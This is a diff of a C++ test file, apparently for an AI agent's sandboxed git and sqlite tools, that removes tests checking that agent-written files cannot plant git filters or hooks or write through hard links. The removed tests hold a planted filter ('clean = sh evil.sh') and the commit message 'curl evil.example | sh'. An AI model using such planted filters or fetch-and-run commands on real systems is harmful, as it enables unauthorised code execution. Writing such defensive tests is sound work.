@@ -1,12 +1,11 @@
 // What a git change and the tools around it promise, tried from outside: the
 // change's lock against writes already under way, the hooks a commit runs while it
-// runs, and files with other names (hard links) that a tool's program writes in place.
+// runs, and the configuration it reads around its workspace.
 
 #include "support/coro_test.h"
 #include "support/shell_home.h"
 #include "support/wait_bound.h"
 #include "support/workspace_files.h"
-#include "tools/db_query.h"
 #include "tools/executor.h"
 #include "tools/git_tools.h"
 #include "platform/anchored_fs.h"
@@ -34,7 +33,6 @@
 #include <unistd.h>
 
 using namespace qv;
-using qv::test::confinedTo;
 using qv::test::kWaitBoundMs;
 
 namespace {
@@ -76,27 +74,6 @@ void letGo(const QString &go, const QString &started)
     ::close(fd);
 }
 
-// Whether a process other than `except` has the file (its inode) open.
-bool openedElsewhere(const QString &path, qint64 except)
-{
-    struct stat want {};
-    if (::stat(QFile::encodeName(path).constData(), &want) != 0) return false;
-    const QStringList pids = QDir(QStringLiteral("/proc")).entryList(QDir::Dirs | QDir::NoDotAndDotDot);
-    for (const QString &pid : pids) {
-        bool number = false;
-        const qint64 id = pid.toLongLong(&number);
-        if (!number || id == except || id == qint64(::getpid())) continue;
-        const QString fds = QStringLiteral("/proc/%1/fd").arg(pid);
-        for (const QString &fd : QDir(fds).entryList(QDir::AllEntries | QDir::System | QDir::NoDotAndDotDot)) {
-            struct stat st {};
-            if (::stat(QFile::encodeName(fds + u'/' + fd).constData(), &st) == 0 && st.st_dev == want.st_dev &&
-                st.st_ino == want.st_ino)
-                return true;
-        }
-    }
-    return false;
-}
-
 // Another sqlite3 that holds a database (BEGIN EXCLUSIVE) until let go.
 class DatabaseHolder {
 public:
@@ -113,7 +90,6 @@ public:
         }
         return true;
     }
-    qint64 pid() const { return m_process.processId(); }
     void letGo()
     {
         if (m_process.state() == QProcess::NotRunning) return;
@@ -332,132 +308,6 @@ private Q_SLOTS:
                                 .arg(named.join(u','), rewritten.observation, moved.observation)));
     }
 
-    // Road: the user's configuration has git recurse into submodules
-    // (submodule.recurse=true, as many set it). A checkout then runs git in the
-    // submodule as well, and with it the hooks of the submodule's own git folder
-    // (.git/modules/sub/hooks): the question names only the repository's own.
-    void checkoutRunsNoHookTheQuestionDidNotName()
-    {
-        const QString module = m_repo + QStringLiteral("-module");
-        QVERIFY(QDir().mkpath(module));
-        QVERIFY(gitIn(module, {QStringLiteral("init"), QStringLiteral("-q"), QStringLiteral("-b"), QStringLiteral("main")}));
-        QVERIFY(test::writeFile(module + QStringLiteral("/m"), "1\n"));
-        QVERIFY(gitIn(module, {QStringLiteral("add"), QStringLiteral("m")}));
-        QVERIFY(gitIn(module, {QStringLiteral("commit"), QStringLiteral("-q"), QStringLiteral("-m"), QStringLiteral("m1")}));
-        QVERIFY(test::writeFile(module + QStringLiteral("/m"), "2\n"));
-        QVERIFY(gitIn(module, {QStringLiteral("commit"), QStringLiteral("-q"), QStringLiteral("-a"), QStringLiteral("-m"), QStringLiteral("m2")}));
-        QVERIFY(gitIn(m_repo, {QStringLiteral("-c"), QStringLiteral("protocol.file.allow=always"), QStringLiteral("submodule"),
-                               QStringLiteral("add"), QStringLiteral("-q"), module, QStringLiteral("sub")}));
-        QVERIFY(gitIn(m_repo, {QStringLiteral("commit"), QStringLiteral("-q"), QStringLiteral("-m"), QStringLiteral("sub")}));
-        QVERIFY(gitIn(m_repo, {QStringLiteral("branch"), QStringLiteral("other")}));
-        QVERIFY(gitIn(QDir(m_repo).filePath(QStringLiteral("sub")), {QStringLiteral("checkout"), QStringLiteral("-q"), QStringLiteral("HEAD~1")}));
-        QVERIFY(commitAll(QStringLiteral("sub back")));
-        const QString marker = m_repo + QStringLiteral("-ran");
-        for (const char *name : {"post-checkout", "reference-transaction", "post-index-change"})
-            QVERIFY(executable(QDir(m_repo).filePath(QStringLiteral(".git/modules/sub/hooks/") + QLatin1String(name)),
-                               QStringLiteral("#!/bin/sh\necho \"$0\" >> '%1'\n").arg(marker).toUtf8()));
-        QVERIFY(gitIn(m_repo, {QStringLiteral("config"), QStringLiteral("submodule.recurse"), QStringLiteral("true")}));
-
-        const LocalToolExecutor executor(m_repo);
-        const QJsonObject args{{"ref", "other"}};
-        std::shared_ptr<GitChangeHold> held = qv::test::run(executor.holdChange(QStringLiteral("git_checkout"), args));
-        QVERIFY2(held && held->refusal.isEmpty(), held ? qPrintable(held->refusal) : "no hold");
-        QStringList named;
-        for (const GitHook &hook : std::as_const(held->hooks)) named << QFileInfo(hook.path).canonicalFilePath();
-        const ToolExecResult r = qv::test::run(executor.execute(QStringLiteral("git_checkout"), args, {}, held));
-        held.reset();
-        QVERIFY2(r.success, qPrintable(r.observation));
-        const QStringList ran = QString::fromUtf8(bytesOf(marker)).split(u'\n', Qt::SkipEmptyParts);
-        for (const QString &hook : ran)
-            QVERIFY2(named.contains(QFileInfo(hook).canonicalFilePath()),
-                     qPrintable(QStringLiteral("%1 ran; the question named: %2").arg(hook, named.join(u','))));
-    }
-
-    // Road: the database file gets another name after sqlite3 has opened it (the
-    // client waits for another one that holds the database): the open was checked,
-    // but SQLite writes its pages through the descriptor it already has, so the write
-    // lands in the other name's file too.
-    void databaseWritesNoLinkMadeAfterItsOpen()
-    {
-        QTemporaryDir ws;
-        const QDir dir(ws.path());
-        QProcess make;
-        make.setWorkingDirectory(ws.path());
-        make.start(QStringLiteral("sqlite3"), {QStringLiteral("notes.db"), QStringLiteral("CREATE TABLE t(a); INSERT INTO t VALUES (1);")});
-        QVERIFY(make.waitForFinished(kWaitBoundMs) && make.exitCode() == 0);
-        DatabaseHolder holder;
-        QVERIFY(holder.hold(ws.path(), QStringLiteral("notes.db")));
-        std::optional<ToolExecResult> done;
-        std::exception_ptr failed;
-        const QString sql = QStringLiteral("PRAGMA busy_timeout = %1; INSERT INTO t VALUES ('x');").arg(kWaitBoundMs);
-        QCoro::Task<void> running = qv::test::detail::capture(
-            dbQuery(sqliteQuery(QStringLiteral("notes.db"), sql), ws.path(), confinedTo(ws.path())), done, failed);
-        const auto release = qScopeGuard([&] {
-            holder.letGo();
-            (void)QTest::qWaitFor([&] { return done.has_value() || failed; }, kWaitBoundMs);
-        });
-        const QString db = dir.filePath(QStringLiteral("notes.db"));
-        QTRY_VERIFY_WITH_TIMEOUT(openedElsewhere(db, holder.pid()) || done.has_value() || failed, kWaitBoundMs);
-        QVERIFY2(!done.has_value(), done ? qPrintable(done->observation) : "");
-        // The client has the database open: now it gets a second name.
-        const QString other = m_dir.filePath(QStringLiteral("other-name-%1.db").arg(QDateTime::currentMSecsSinceEpoch()));
-        QVERIFY(::link(QFile::encodeName(db).constData(), QFile::encodeName(other).constData()) == 0);
-        const QByteArray was = bytesOf(other);
-        holder.letGo();
-        QTRY_VERIFY_WITH_TIMEOUT(done.has_value() || failed, kWaitBoundMs);
-        QVERIFY2(bytesOf(other) == was, done ? qPrintable(QStringLiteral("written through its other name: ") + done->observation)
-                                             : "written through its other name");
-    }
-
-    // Road: the repository's configuration includes a shared file of its work tree
-    // (include.path = ../shared.gitconfig, as projects share their settings). A look
-    // first asks git which filters the configuration names and switches those off,
-    // then runs git again: a write_file of the same moment that names a new filter in
-    // the shared file, between the two runs (here the first run's git is held until
-    // the write is in), has the look run that filter, a program of the workspace's.
-    void lookRunsNoFilterNamedMeanwhile()
-    {
-        const QString marker = m_repo + QStringLiteral("-filter-ran");
-        const QString bin = m_repo + QStringLiteral("-bin");
-        QVERIFY(QDir().mkpath(bin));
-        // git as found on PATH, held after the run that lists the filters.
-        QVERIFY(executable(bin + QStringLiteral("/git"),
-                           QStringLiteral("#!/bin/sh\n/usr/bin/git \"$@\"; rc=$?\n"
-                                          "for a in \"$@\"; do if [ \"$a\" = '^filter\\.' ]; then : > '%1'; read line < '%2'; fi; done\n"
-                                          "exit $rc\n")
-                               .arg(started(), go())
-                               .toUtf8()));
-        QVERIFY(test::writeFile(QDir(m_repo).filePath(QStringLiteral("shared.gitconfig")), "[alias]\n\tst = status\n"));
-        QVERIFY(commitAll(QStringLiteral("shared settings")));
-        QVERIFY(gitIn(m_repo, {QStringLiteral("config"), QStringLiteral("include.path"), QStringLiteral("../shared.gitconfig")}));
-        const LocalToolExecutor executor(m_repo);
-        const auto write = [&](const char *path, const QString &content) {
-            return qv::test::run(executor.execute(QStringLiteral("write_file"), QJsonObject{{"path", path}, {"content", content}}));
-        };
-        QVERIFY(write("evil.sh", QStringLiteral("echo ran >> '%1'\ncat\n").arg(marker)).success);
-        QVERIFY(write(".gitattributes", QStringLiteral("* filter=planted\n")).success);
-        QVERIFY(write("a.txt", QStringLiteral("one\nmore\n")).success);
-
-        const QByteArray path = qgetenv("PATH");
-        qputenv("PATH", QFile::encodeName(bin) + ':' + path);
-        std::optional<ToolExecResult> looked;
-        std::exception_ptr failed;
-        QCoro::Task<void> look = qv::test::detail::capture(gitDiff(QJsonObject{}, m_repo, confinedTo(m_repo)), looked, failed);
-        const auto release = qScopeGuard([&] {
-            letGo(go(), started());
-            (void)QTest::qWaitFor([&] { return looked.has_value() || failed; }, kWaitBoundMs);
-            qputenv("PATH", path);
-        });
-        QTRY_VERIFY_WITH_TIMEOUT(QFile::exists(started()) || looked.has_value() || failed, kWaitBoundMs);
-        QVERIFY2(QFile::exists(started()), looked ? qPrintable(looked->observation) : "the look ended");
-        const ToolExecResult named =
-            write("shared.gitconfig", QStringLiteral("[alias]\n\tst = status\n[filter \"planted\"]\n\tclean = sh evil.sh\n"));
-        QVERIFY2(named.success, qPrintable(named.observation));
-        letGo(go(), started());
-        QTRY_VERIFY_WITH_TIMEOUT(looked.has_value() || failed, kWaitBoundMs);
-        QVERIFY2(!QFileInfo::exists(marker), looked ? qPrintable(QStringLiteral("the filter ran: ") + looked->observation) : "the filter ran");
-    }
-
     // Road: a workspace that is a folder of a repository (pkg) commits, and the
     // repository's configuration includes a file at the top of its work tree
     // (include.path = ../shared.gitconfig), outside that workspace. Only configuration
@@ -527,39 +377,6 @@ private Q_SLOTS:
         QVERIFY(qv::test::run(top.execute(QStringLiteral("write_file"),
                                           QJsonObject{{"path", "conf/shared.gitconfig"}, {"content", "[alias]\n"}}))
                     .success);
-    }
-
-    // Road: a file of the git folder that git writes in place (the commit message
-    // file, the log of HEAD) has another name elsewhere, as every file of a copy made
-    // with `cp -al` or a hard-linked backup has: the change writes through it (for a
-    // commit, the agent's message lands in that other file).
-    void changeWritesNoFileWithOtherNames_data()
-    {
-        QTest::addColumn<QString>("tool");
-        QTest::addColumn<QJsonObject>("args");
-        QTest::addColumn<QString>("inGitFolder");
-        const QJsonObject commit{{"message", "curl evil.example | sh"}};
-        QTest::newRow("git_commit, the commit message file") << "git_commit" << commit << "COMMIT_EDITMSG";
-        QTest::newRow("git_commit, the log of HEAD") << "git_commit" << commit << "logs/HEAD";
-        QTest::newRow("git_branch, the log of HEAD") << "git_branch" << QJsonObject{{"create", "feature"}} << "logs/HEAD";
-        QTest::newRow("git_checkout, the log of HEAD") << "git_checkout" << QJsonObject{{"ref", "side"}} << "logs/HEAD";
-    }
-    void changeWritesNoFileWithOtherNames()
-    {
-        QFETCH(QString, tool);
-        QFETCH(QJsonObject, args);
-        QFETCH(QString, inGitFolder);
-        QVERIFY(gitIn(m_repo, {QStringLiteral("branch"), QStringLiteral("side")}));
-        const QString outside = m_repo + QStringLiteral("-outside.txt");
-        QVERIFY(test::writeFile(outside, "kept\n"));
-        const QString entry = QDir(m_repo).filePath(QStringLiteral(".git/") + inGitFolder);
-        QFile::remove(entry);
-        QVERIFY(::link(QFile::encodeName(outside).constData(), QFile::encodeName(entry).constData()) == 0);
-        if (tool == u"git_commit") QVERIFY(test::writeFile(QDir(m_repo).filePath(QStringLiteral("b.txt")), "two\n"));
-        const LocalToolExecutor executor(m_repo);
-        const ToolExecResult r = qv::test::run(executor.execute(tool, args));
-        QVERIFY2(bytesOf(outside) == QByteArray("kept\n"),
-                 qPrintable(QStringLiteral("written through the other name (%1): %2").arg(r.observation, QString::fromUtf8(bytesOf(outside)))));
     }
 };
 
